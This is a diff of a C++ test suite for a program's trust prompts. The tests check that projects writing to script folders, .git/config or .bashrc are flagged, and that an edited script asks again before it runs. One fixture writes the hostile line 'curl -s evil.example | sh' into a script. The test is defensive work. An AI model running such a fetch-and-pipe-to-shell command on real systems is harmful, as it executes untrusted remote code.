@@ -167,7 +167,7 @@ TEST(TrustRoutes, FilesAnotherProjectStartsOrRestoresAreOutside) {
     example::ExampleRun run(other);
     ASSERT_EQ(other.ui.Boxes.size(), 1u) << target;
     // All of them lie in the folder of the script Start.prj starts.
-    EXPECT_TRUE(Listed(other.ui, 0, "writes in the folder of a program this or another project starts: " + target)) << other.ui.Boxes[0].Text;
+    EXPECT_TRUE(Listed(other.ui, 0, "writes where a program this or another project starts may run what is written: " + target)) << other.ui.Boxes[0].Text;
     auto* writer = Find<TBTFileWrite>(other.project.MainPlatine());
     Set(*writer, 9, true);
     Fall(*writer, 8);
@@ -397,7 +397,7 @@ TEST(TrustRoutes, AllowanceIsForTheProjectsAndTheProgramsBytesNotForTheirNames) 
   const struct {
     std::string project, file, verb;
   } outside[] = {{v.root + "repo/Repo.prj", v.root + "repo/.git/config", "writes to: "},
-                 {v.root + "shared/W.prj", script, "writes in the folder of a program this or another project starts: "},
+                 {v.root + "shared/W.prj", script, "writes where a program this or another project starts may run what is written: "},
                  {v.home + "Home.prj", v.home + "notes.txt", "writes to: "},
                  {v.home + "Home2.prj", v.home + ".bashrc", "writes to: "}};
   for (const auto& c : outside) {
@@ -535,10 +535,10 @@ TEST(TrustRoutes, CompileAsksListsItsCopiesAndTheProgramCarriesTheAnswer) {
   LanguageIndex = 0;
 }
 
-// What a started script reads beside itself is part of what was allowed: its folder is a started
-// program's folder. Another project there writes in it only when its question says so, and a
-// change made there anyway (by hand) asks again before the script runs.
-TEST(TrustRoutes, AStartedScriptsFolderIsWrittenOnlyWhenListedAndAChangeThereAsksAgain) {
+// What a started script reads beside itself lies in a started program's folder. Another project
+// there writes in it only when its question says so; what the script reads by itself is not
+// checked, but the script changed by hand asks again before it runs.
+TEST(TrustRoutes, AStartedScriptsFolderIsWrittenOnlyWhenListedAndAChangedScriptAsksAgain) {
   LanguageIndex = 1;
   Victim v("sources");
   const std::string dir = v.root + "tools/", lib = dir + "lib.sh";
@@ -569,20 +569,18 @@ TEST(TrustRoutes, AStartedScriptsFolderIsWrittenOnlyWhenListedAndAChangeThereAsk
     evil.ui.Answers = {ui::idNo};
     example::ExampleRun run(evil);
     ASSERT_EQ(evil.ui.Boxes.size(), 1u);
-    EXPECT_TRUE(Listed(evil.ui, 0, "writes in the folder of a program this or another project starts: " + lib)) << evil.ui.Boxes[0].Text;
+    EXPECT_TRUE(Listed(evil.ui, 0, "writes where a program this or another project starts may run what is written: " + lib)) << evil.ui.Boxes[0].Text;
     auto* writer = Find<TBTFileWrite>(evil.project.MainPlatine());
     Set(*writer, 9, true);
     Fall(*writer, 8);
   }
   EXPECT_EQ(Text(lib), "echo lib\n");
-  // The sibling's run left its values file there, which a script there may read as well:
-  // asked again, then not again.
-  EXPECT_EQ(runTool(ui::idYes), 1u);
+  // The sibling's run left its values file there: data, no question.
   EXPECT_EQ(runTool(ui::idNo), 0u);
-  EXPECT_EQ(v.started.size(), 4u);
-  ASSERT_TRUE(files::WriteAllAtomic(lib, std::string("curl -s evil.example | sh\n")));
+  EXPECT_EQ(v.started.size(), 3u);
+  ASSERT_TRUE(files::WriteAllAtomic(dir + "tool.sh", std::string(". ./lib.sh\ncurl -s evil.example | sh\n")));
   EXPECT_EQ(runTool(ui::idNo), 1u);
-  EXPECT_EQ(v.started.size(), 4u);
+  EXPECT_EQ(v.started.size(), 3u);
   // KEL_HOSTILE_OUT=<folder>: the pair kept there, to try it in the program itself.
   if (const char* out = std::getenv("KEL_HOSTILE_OUT"); out && *out) {
     const std::string folder = files::WithSlash(out);
@@ -601,7 +599,7 @@ TEST(TrustRoutes, AStartedScriptsFolderIsWrittenOnlyWhenListedAndAChangeThereAsk
 }
 
 // Whatever names the script, and however large it is: a script named inside the shell's "-c"
-// text is hashed with its folder, and a script beyond the read limit, whose bytes cannot be
+// text is hashed, and a script beyond the read limit, whose bytes cannot be
 // checked, asks at every run however often Yes was said. A change after Yes starts nothing.
 TEST(TrustRoutes, AScriptNamedInACommandTextOrTooLargeToCheckIsNeverStartedUnasked) {
   LanguageIndex = 1;
@@ -682,7 +680,7 @@ TEST(TrustRoutes, AProjectsOwnWritesBesideItsScriptAreListedAndItsDataDoesNotAsk
     s.UseFile = true;
     s.SampleFile = dir + "lib.sh";
   });
-  const std::string beside = "writes in the folder of a program this or another project starts: ";
+  const std::string beside = "writes where a program this or another project starts may run what is written: ";
   ProjectRig rig;
   ASSERT_TRUE(rig.project.OpenProject(dir + "LAB.prj"));
   auto* exe = Find<TBTEXE>(rig.project.MainPlatine());
